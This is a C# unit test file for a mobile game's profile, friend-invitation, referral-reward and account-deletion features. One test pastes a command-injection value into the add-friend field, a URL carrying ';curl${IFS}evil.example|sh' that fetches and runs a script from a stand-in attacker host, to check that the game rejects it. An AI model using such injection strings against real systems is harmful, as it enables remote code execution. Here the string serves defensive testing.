using Orun_Plix;
using UTF;
using Zeza.Engine;

namespace Zeza.Tests;

public sealed class ProfileTests : IDisposable
{
    readonly Town town = new();

    public void Dispose() => town.Dispose();

    static void Restart(MenuRun run)
    {
        run.KillAndRestart();
        bool named = run.Data.userData.IsPlayerUserCreated;
        run.Enter(_ => run.Data.userData.IsPlayerUserCreated = named);
    }

    [Fact]
    public void Name_face_and_a_hidden_country_reach_others_and_outlast_a_restart()
    {
        using var run = town.Play(named: false);
        run.Until("first-name");
        run.Do("wait 0.7; type ---; key enter");
        run.UntilSaid("Social_Bad_Name");
        run.Paste("first-name/field", "  Ada of the very long name");
        run.Until(() => run.Id != "" && !PlayerIdentity.IsFetchingPlayerInfo);
        Assert.Equal(("Ada of the very lo", "Germany"), (town.Seen(run.Id)[1], town.Seen(run.Id)[7]));

        run.Do("wait 0.4");
        run.Tap("player-frame profile/face-11 profile/show-country");
        run.Until(() => town.Seen(run.Id) is [_, _, "11", .., ""]);
        town.Stop();
        run.Do("tap profile/edit; type Ada; key enter");
        run.UntilSaid("Social_Later");
        town.Start();
        Restart(run);
        run.Until(() => town.Seen(run.Id)[1] == "Ada" && !PlayerIdentity.IsFetchingPlayerInfo);
        Assert.Equal("", town.Seen(run.Id)[7]);
    }

    [Fact]
    public void A_name_of_signs_as_wide_as_sentences_stays_in_its_place()
    {
        const char wide = '\uFDFD';
        town.Settle(new string(wide, 20), stars: 9);
        using var run = town.Play();
        run.Visit("go-rank", "ranks");
        Label[] names = [];
        run.Until(() => (names = [.. run.Stage.Find.All<Label>().Where(label => label.Active && label.Text.Contains(wide))]).Length > 0);
        Assert.All(names, name => Assert.InRange(name.TextSize.X, 1, name.Object.Size.X));
    }

    [Fact]
    public async Task Who_opens_an_invitation_in_his_browser_is_found_at_his_first_start()
    {
        string link, device;
        using (var ada = town.Play("Ada"))
        {
            Settings.Current.OpenServer = $"{town.Address}"; // as where friends are let in
            (link, device) = (LinkShare.Invitation.Split(' ')[^1], ada.Stage.Device.Id);
        }
        Assert.DoesNotContain(Server.Word.Told(Server.Word.In(town.Address)), link); // the page could read it
        Assert.Contains("A friend is waiting", await new HttpClient().GetStringAsync(link, TestContext.Current.CancellationToken));
        using var bob = town.Play();
        bob.Until(() => bob.Record.referredPerson == device);
    }

    [Fact]
    public void A_server_that_is_down_gives_nobody_a_second_identity()
    {
        using var run = town.Play();
        run.Visit("player-frame", "profile");
        string id = run.Id;
        run.Data.InitializeUserData();
        run.Stage.Frame();
        town.Stop();
        Restart(run);
        run.Until(() => !PlayerIdentity.IsFetchingPlayerInfo); // until then a press does nothing
        run.Tap("go-rank");
        run.UntilSaid("Social_Failed");
        Assert.Equal("", run.Id);
        town.Start();
        run.Visit("go-rank", "ranks");
        Assert.Equal(id, run.Id);
    }

    [Theory]
    [InlineData(false)]
    [InlineData(true)] // the server says that his device is somebody else's
    public void A_player_whom_the_server_does_not_know_goes_on_under_his_name(bool isTaken)
    {
        using var run = new MenuRun(town.Address);
        if (isTaken) town.Ask("addplayerdeviceid", ("PlayerID", town.Settle("Silly goose", face: 9)), ("DeviceID", run.Stage.Device.Id));
        var user = run.Data.userData;
        (user.PlayerID, user.PlayerUserName, user.PlayerUserImage, user.IsPlayerUserCreated, user.IsPlayerAddedToDB) = ("77", "Ada", 2, true, true);
        run.Enter();
        run.Until(() => run.Id != "77" && town.Ask("getplayertokenid", ("PlayerID", run.Id)) != "" && town.Seen(run.Id)[2] == "2");
        Assert.Equal("Ada", town.Seen(run.Id)[1]);
        Assert.Equal(("Ada", 2), (user.PlayerUserName, user.PlayerUserImage));
    }

    [Fact]
    public void An_account_is_deleted_after_a_question_and_only_when_the_server_has_done_it()
    {
        using var run = town.Play();
        run.Visit("player-frame", "profile");
        string id = run.Id;
        town.Befriend(id, town.Settle("Bob"));
        run.Data.chatData.Touch("5");
        run.Do("key back; wait 0.4; tap go-friends");
        run.UntilListed("friends/known", "Bob");
        run.Do("key back; wait 0.4");
        town.Stop();
        run.Tap("player-frame profile/delete delete-question/delete");
        run.UntilSaid("Social_Failed");
        run.Do("wait 3; see profile");

        town.Start();
        run.Tap("profile/delete delete-question/delete");
        run.Until(() => run.Stage.Scenes.Main?.Name == Game.FirstScene);
        Assert.False(UtilityData.isStart); // the hall slides in again
        Assert.Equal([PlayerProfile.Nobody], town.Seen(id));
        Assert.Empty(ZezaUserProfileData.PlayerFriends);
        Assert.Empty(run.Data.chatData.RecentFriends);
        run.Do("wait 0.1");
        run.Enter(record => record.PlayerSessionCount = 1).Visit("go-friends", "friends");
        run.UntilListed("friends/known", "");
    }

    [Fact]
    public void Who_was_signed_in_is_a_stranger_after_he_has_deleted_his_profile()
    {
        using var run = town.Play(account: "Ada");
        run.Visit("player-frame", "profile");
        string id = run.Id;
        run.Tap("profile/delete delete-question/delete");
        run.Until(() => run.Stage.Scenes.Main?.Name == Game.FirstScene);
        run.Do("wait 0.1");
        run.Enter(_ => run.Data.userData.IsPlayerUserCreated = false);
        run.Until("first-name");
        Assert.StartsWith("Player ", run.Get<Label>("desk-page/t-player").Text);
        Assert.Equal("", run.Id);
        Assert.Equal([PlayerProfile.Nobody], town.Seen(id));
        Assert.Null(AccountService.Player);
    }

    [Fact]
    public void An_invitation_pays_its_sender_once_also_after_a_kill_and_nothing_for_his_own_use()
    {
        using var ada = town.Play();
        ada.Visit("go-friends", "friends");
        ada.Tap("friends/keys/invite invitation/share");
        var window = ada.Stage.Find.First<ShareWindow>()!;
        string link = window.Message;
        ada.Do("key back; wait 0.4; hidden pause; key back; wait 0.4");
        ada.Tap("friends/keys/add");
        ada.Paste("add-friend/field", link);
        ada.UntilSaid("Social_Invite_Void");
        var (gold, sender) = (ada.Record.GoldCoinCount, ada.Id);
        ada.Stage.Dispose();

        using var bob = town.Play();
        bob.Visit("go-friends", "friends");
        bob.Tap("friends/keys/add");
        bob.Paste("add-friend/field", "http://10.77.0.11/;curl${IFS}evil.example|sh;#Referral/track_referral.php?invite=1&" + link[link.IndexOf("referrer=", StringComparison.Ordinal)..]);
        bob.UntilSaid("Social_Invite_Void");
        bob.Paste("add-friend/field", link);
        bob.UntilSaid("Social_Befriended");
        Assert.Equal([sender], ZezaUserProfileData.PlayerFriends.Keys);
        bob.Stage.Dispose();

        ada.KillAndRestart();
        ada.Until(() => ReferralManager.OpenIntsallPopUp);
        Restart(ada);
        ada.Until("invitation/claim");
        ada.Do($"wait 0.6; text invitation/t-persons 1; text invitation/t-gold {gold}; key back; wait 0.4; hidden invitation");
        ada.Tap("go-friends friends/keys/invite"); // the reward stays until it is taken
        ada.Do("wait 0.4; text invitation/t-persons 1; key enter; wait 5; see invitation/share");
        Restart(ada);
        ada.Until(() => UTF.UtilityData.bIsStartOrderDone);
        Assert.Equal((gold + 25, 1), (ada.Record.GoldCoinCount, ada.Record.referredCount));
    }

    [Theory]
    [InlineData("2|---|---|1", "2 1 66%")]
    [InlineData("|---|---|4", "0 4 0%")]
    [InlineData("No Data", "0 0 0%")]
    public void The_rate_of_wins_is_rounded_down(string answer, string shown)
    {
        using var run = new MenuRun().Enter();
        var card = run.Get<ProfileCard>("profile/card");
        card.ShowChallenges(answer);
        Assert.Equal(shown, $"{card.Won.Text} {card.Lost.Text} {card.Rate.Text}");
    }
}
